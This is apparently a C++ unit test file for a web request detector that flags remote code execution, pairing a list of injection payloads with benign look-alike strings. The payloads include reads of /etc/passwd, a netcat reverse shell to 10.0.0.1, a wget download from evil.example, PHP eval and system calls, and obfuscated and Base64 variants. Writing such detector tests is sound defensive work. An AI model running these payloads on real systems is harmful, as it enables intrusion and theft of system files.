#include <gtest/gtest.h>

#include "engine/detect/detect.h"

namespace d = zelta::engine::detect;

namespace {

struct Attack {
  const char* value;
  int level;  // the lowest level that catches it
};

const Attack kAttacks[] = {
    {";cat /etc/passwd", 0},
    {"| id", 0},
    {"x && whoami", 0},
    {"$(whoami)", 0},
    {"`id`", 0},
    {"a;c'a't /etc/passwd", 0},
    {"a;c\\at /etc/passwd", 0},
    {";cat${IFS}/etc/passwd", 0},
    {"a|w$@hoami", 0},
    {"{cat,/etc/passwd}", 0},
    {"() { :;}; /bin/bash -c 'id'", 0},
    {"127.0.0.1\nid", 2},
    {"127.0.0.1\nid -a", 2},
    {"127.0.0.1%0aid", 2},
    {"127.0.0.1%3Bping%20-c%203%20evil.example", 0},
    {"x; nc -e /bin/sh 10.0.0.1 4444", 0},
    {"& powershell -enc SQBFAFgA", 0},
    {"| type c:\\windows\\win.ini", 0},
    {"require('child_process').exec('id')", 0},
    {"<?php system('id'); ?>", 0},
    {"system(\"ls\")", 0},
    {"eval($_POST['x'])", 0},
    {"assert($_GET['x'])", 1},
    {"time sh -c whoami", 1},
    {"/bin/bash -i", 1},
    {"wget http://evil.example/x.sh", 1},
    {"whoami;", 1},
    {"for /f %a in ('dir /b') do echo %a", 1},
    {"if exist c:\\boot.ini echo yes", 1},
    {"x; ls", 2},
    {"_$$ND_FUNC$$_function(){}", 0},
    {"while(!0);", 2},
    {"cat /etc/pa[s]swd", 2},
    {"$((1+1))", 2},
    {"whoami", 3},
    {"ls -la", 3},
    // PHP calls through a variable or a string.
    {"$_(3)", 1},
    {"@$__['o'](5)", 1},
    {"${@a}(10)", 1},
    {"(\"system\")(\"whoami\")", 1},
    // ... and with comments between the variable, its indexes and the call.
    {"$_aB_4c[5]['d'] /*lol*/ (17)", 1},
    {"$a //x\n()", 1},
    // A command function named by pieces: concatenated literals, constants
    // in brackets, a string cast.
    {"\"system\"(ls);", 1},
    {"(sy.(st).em)('uname');", 1},
    {"( string ) \"sys\".\"t\".\"em\" ('uname');", 1},
    {"(  [  system  ][  0  ])  {/* comment */0}  (  ls  );", 1},
    // A command runner called as a method with a command line.
    {"os.popen('id').read()", 0},
    {"#{runtime.exec('id')}", 0},
    {"assert_options (\n\n)", 2},
    {"while((true))", 2},
    // Brace expansion that spells the command from parts.
    {"{l,-lh}s", 0},
    {"c{a,oun}t", 0},
    {"{,ip,a}", 0},
    // An unset variable glued to the command name.
    {"a; sh$XX -c whoami", 0},
    // cmd.exe variables are shell arguments.
    {"\" | type %SystemDrive%\\config.ini | \"", 0},
    {"alias ll='ls -al'", 1},
    {"alias e=env&e whoami", 1},
    {"Invoke-Expression -Command file.ps1", 0},
    // Code sent in Base64: "_$$ND_FUNC$$_function(){}", "system('id')".
    {"XyQkTkRfRlVOQyQkX2Z1bmN0aW9uKCl7fQ==", 0},
    {"c3lzdGVtKCdpZCcp", 0},
};

const char* const kOrdinary[] = {
    "ls -la tutorial",
    "ping me at 10am",
    "echo chamber",
    "cat /etc/hosts article",
    "Tom & Jerry",
    "a=b; c=d",
    "AT&T phone plans",
    "head & shoulders shampoo",
    "cat & dog",
    "salt & pepper; black & white",
    "I'd like to order 2 pizzas; one margherita & one pepperoni.",
    "Meeting notes:\n- item 1\n- more later\n\nThanks,\nBob",
    "whoami podcast",
    "wget vs curl",
    "bash birthday party",
    "nc state university",
    "powershell course",
    "TCP/IP and I/O",
    "find my iphone",
    "time and date",
    "sleep well",
    "data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAABAAAAAQCAYAAAAf8/9hAAAAGXRF",
    "C:\\Users\\Public\\Documents",
    "~/Documents",
    "https://www.example.com/path?a=1&b=2",
    "{\"message\": \"ping me at 10am\", \"channel\": \"#general\"}",
    "$100 gift card",
    "50/50 chance; 24/7 support",
    "north | south | east",
    "price $total (incl. tax)",
    "He said (\"hi\") (sic)",
    "$(document).ready(init)",
    "costs US$ (approx. 5)",
    "Find your solution here -> link",
    "if a >= b => done",
    "{red,green,blue}",
    "{date,price}",
    "alias: John Smith",
    "alias john=smith",
    "the (system) (see below)",
    "\"system\" (see manual);",
    "my \"ecosystem\"(2020)",
    "50% off, 20% more | 10% tax",
    "regex.exec('hello')",
    "price$total is 5",
    "IEX trading hours",
    "aGVsbG8gd29ybGQgaG93IGFyZSB5b3U=",  // "hello world how are you"
    "c3lzdGVtIGFuZCBwcm9jZXNz",          // "system and process"
};

}  // namespace

TEST(DetectRce, AttacksAtTheirLevel) {
  for (const auto& a : kAttacks) {
    EXPECT_TRUE(d::checkRce(a.value, a.level)) << a.value << " at level " << a.level;
    for (int l = a.level; l <= 3; ++l)
      EXPECT_TRUE(d::checkRce(a.value, l)) << a.value << " " << l;
    if (a.level > 0) {
      EXPECT_FALSE(d::checkRce(a.value, a.level - 1)) << a.value << " below level " << a.level;
    }
  }
}

TEST(DetectRce, OrdinaryValuesPassAtShippedLevels) {
  for (const char* v : kOrdinary) {
    EXPECT_FALSE(d::checkRce(v, 2)) << v;  // query values, the strictest shipped level
    EXPECT_FALSE(d::checkRce(v)) << v;     // the default, used for headers
  }
  const char* const headers[] = {
      "Mozilla/5.0 (Windows NT 10.0; Win64; x64) AppleWebKit/537.36 (KHTML, like Gecko) "
      "Chrome/120.0.0.0 Safari/537.36",
      "Mozilla/5.0 (X11; Linux x86_64; rv:121.0) Gecko/20100101 Firefox/121.0",
      "curl/8.4.0",
      "Wget/1.21.3",
      "text/html,application/xhtml+xml,application/xml;q=0.9,*/*;q=0.8",
      "en-US,en;q=0.5",
      "PHPSESSID=q1w2e3r4t5y6u7i8o9p0; cart=%7B%22items%22%3A3%7D; theme=dark",
  };
  for (const char* h : headers)
    EXPECT_FALSE(d::checkRce(h, 1)) << h;
}
